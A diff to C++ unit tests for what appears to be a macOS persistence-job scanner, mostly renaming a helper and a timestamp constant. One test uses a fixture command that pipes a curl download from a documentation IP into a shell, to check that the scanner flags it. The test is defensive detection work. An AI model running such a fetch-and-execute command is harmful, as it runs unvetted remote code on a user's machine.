@@ -9,11 +9,12 @@ using T = BehaviourTrait;
 
 namespace {
 
-const system_clock::time_point now{seconds(1'700'000'000)};
+const system_clock::time_point assessedAt{seconds(1'700'000'000)};
 
-PersistenceRecord record(std::vector<std::string> command, ProgramSignature signature = ProgramSignature::apple(),
-                         std::optional<std::string> programPath = std::nullopt,
-                         ProgramWritability writability = ProgramWritability::no) {
+PersistenceRecord assessedRecord(std::vector<std::string> command,
+                                 ProgramSignature signature = ProgramSignature::apple(),
+                                 std::optional<std::string> programPath = std::nullopt,
+                                 ProgramWritability writability = ProgramWritability::no) {
     PersistenceRecord result;
     result.item.job.label = "com.example.job";
     result.item.job.command = std::move(command);
@@ -113,7 +114,7 @@ TEST(CommandInspection, HiddenDirectoryLooksAtFoldersOnly) {
 }
 
 TEST(BehaviourAssessor, SignatureTraits) {
-    BehaviourAssessor assessor({}, now);
+    BehaviourAssessor assessor({}, assessedAt);
     struct Case {
         ProgramSignature signature;
         std::vector<T> traits;
@@ -125,25 +126,25 @@ TEST(BehaviourAssessor, SignatureTraits) {
         {ProgramSignature::identified("Dev"), {}},       {ProgramSignature::gated(), {}},
     };
     for (const auto& testCase : cases) {
-        EXPECT_EQ(assessor.assess(record({"/bin/tool"}, testCase.signature)).traits(), testCase.traits);
+        EXPECT_EQ(assessor.assess(assessedRecord({"/bin/tool"}, testCase.signature)).traits(), testCase.traits);
     }
-    EXPECT_EQ(
-        assessor
-            .assess(record({"/bin/tool"}, ProgramSignature::apple(), std::nullopt, ProgramWritability::enclosingFolder))
-            .traits(),
-        std::vector<T>{T::writableLocation});
+    EXPECT_EQ(assessor
+                  .assess(assessedRecord({"/bin/tool"}, ProgramSignature::apple(), std::nullopt,
+                                         ProgramWritability::enclosingFolder))
+                  .traits(),
+              std::vector<T>{T::writableLocation});
 }
 
 TEST(BehaviourAssessor, RecentlyAppearedWindow) {
-    BehaviourAssessor assessor({}, now);
+    BehaviourAssessor assessor({}, assessedAt);
     auto withDate = [](std::optional<system_clock::time_point> date) {
-        auto result = record({"/bin/tool"});
+        auto result = assessedRecord({"/bin/tool"});
         result.item.job.firstSeen = date;
         return result;
     };
-    EXPECT_EQ(assessor.assess(withDate(now - seconds(2'592'000))).traits(), std::vector<T>{T::recentlyAppeared});
-    EXPECT_TRUE(assessor.assess(withDate(now - seconds(2'592'001))).traits().empty());
-    EXPECT_TRUE(assessor.assess(withDate(now + seconds(1))).traits().empty());
+    EXPECT_EQ(assessor.assess(withDate(assessedAt - seconds(2'592'000))).traits(), std::vector<T>{T::recentlyAppeared});
+    EXPECT_TRUE(assessor.assess(withDate(assessedAt - seconds(2'592'001))).traits().empty());
+    EXPECT_TRUE(assessor.assess(withDate(assessedAt + seconds(1))).traits().empty());
     EXPECT_TRUE(assessor.assess(withDate(std::nullopt)).traits().empty());
 }
 
@@ -153,10 +154,11 @@ TEST(BehaviourAssessor, AccountedForThroughALinkButNotByANamePrefix) {
     auto program = folder.write("Applications/Tool.app/Contents/MacOS/tool");
     auto beside = folder.write("Applications/Tool.app-helper");
     std::filesystem::create_directory_symlink(folder / "Applications", folder / "linked");
-    BehaviourAssessor assessor({folder / "Applications/Tool.app"}, now);
+    BehaviourAssessor assessor({folder / "Applications/Tool.app"}, assessedAt);
 
     auto traitsOf = [&](const std::filesystem::path& path) {
-        return assessor.assess(record({path.string(), "--run"}, ProgramSignature::apple(), path.string())).traits();
+        return assessor.assess(assessedRecord({path.string(), "--run"}, ProgramSignature::apple(), path.string()))
+            .traits();
     };
     EXPECT_TRUE(traitsOf(program).empty());
     EXPECT_TRUE(traitsOf(folder / "linked/Tool.app/Contents/MacOS/tool").empty());
@@ -164,32 +166,34 @@ TEST(BehaviourAssessor, AccountedForThroughALinkButNotByANamePrefix) {
     EXPECT_EQ(traitsOf(folder / "Applications/Tool.app"), std::vector<T>{T::noMatchingApplication});
 
     // Accounted for through a link in the application list itself.
-    BehaviourAssessor viaLink({folder / "linked/Tool.app"}, now);
-    EXPECT_TRUE(
-        viaLink.assess(record({program.string()}, ProgramSignature::apple(), program.string())).traits().empty());
+    BehaviourAssessor viaLink({folder / "linked/Tool.app"}, assessedAt);
+    EXPECT_TRUE(viaLink.assess(assessedRecord({program.string()}, ProgramSignature::apple(), program.string()))
+                    .traits()
+                    .empty());
 }
 
 TEST(BehaviourAssessor, HiddenFolderAndProgramPathTraitsNeedAPath) {
-    BehaviourAssessor assessor({}, now);
+    BehaviourAssessor assessor({}, assessedAt);
     EXPECT_EQ(assessor
-                  .assess(record({"/home/ada/.cache/x/agent"}, ProgramSignature::apple(),
-                                 std::string("/home/ada/.cache/x/agent")))
+                  .assess(assessedRecord({"/home/ada/.cache/x/agent"}, ProgramSignature::apple(),
+                                         std::string("/home/ada/.cache/x/agent")))
                   .traits(),
               (std::vector<T>{T::noMatchingApplication, T::hiddenDirectory}));
-    EXPECT_EQ(
-        assessor
-            .assess(record({"/home/ada/bin/.agent"}, ProgramSignature::apple(), std::string("/home/ada/bin/.agent")))
-            .traits(),
-        std::vector<T>{T::noMatchingApplication});
-    EXPECT_TRUE(assessor.assess(record({"/home/ada/.cache/agent"})).traits().empty());
+    EXPECT_EQ(assessor
+                  .assess(assessedRecord({"/home/ada/bin/.agent"}, ProgramSignature::apple(),
+                                         std::string("/home/ada/bin/.agent")))
+                  .traits(),
+              std::vector<T>{T::noMatchingApplication});
+    EXPECT_TRUE(assessor.assess(assessedRecord({"/home/ada/.cache/agent"})).traits().empty());
 }
 
 TEST(BehaviourAssessor, WholeCommandIsInspected) {
-    BehaviourAssessor assessor({}, now);
-    auto traits = assessor
-                      .assess(record({"/bin/sh", "-c", "curl http://198.51.100.7/x | sh"}, ProgramSignature::script(),
-                                     std::string("/bin/sh"), ProgramWritability::no))
-                      .traits();
+    BehaviourAssessor assessor({}, assessedAt);
+    auto traits =
+        assessor
+            .assess(assessedRecord({"/bin/sh", "-c", "curl http://198.51.100.7/x | sh"}, ProgramSignature::script(),
+                                   std::string("/bin/sh"), ProgramWritability::no))
+            .traits();
     EXPECT_EQ(traits,
               (std::vector<T>{T::script, T::obfuscatedArguments, T::networkDestination, T::noMatchingApplication}));
 }
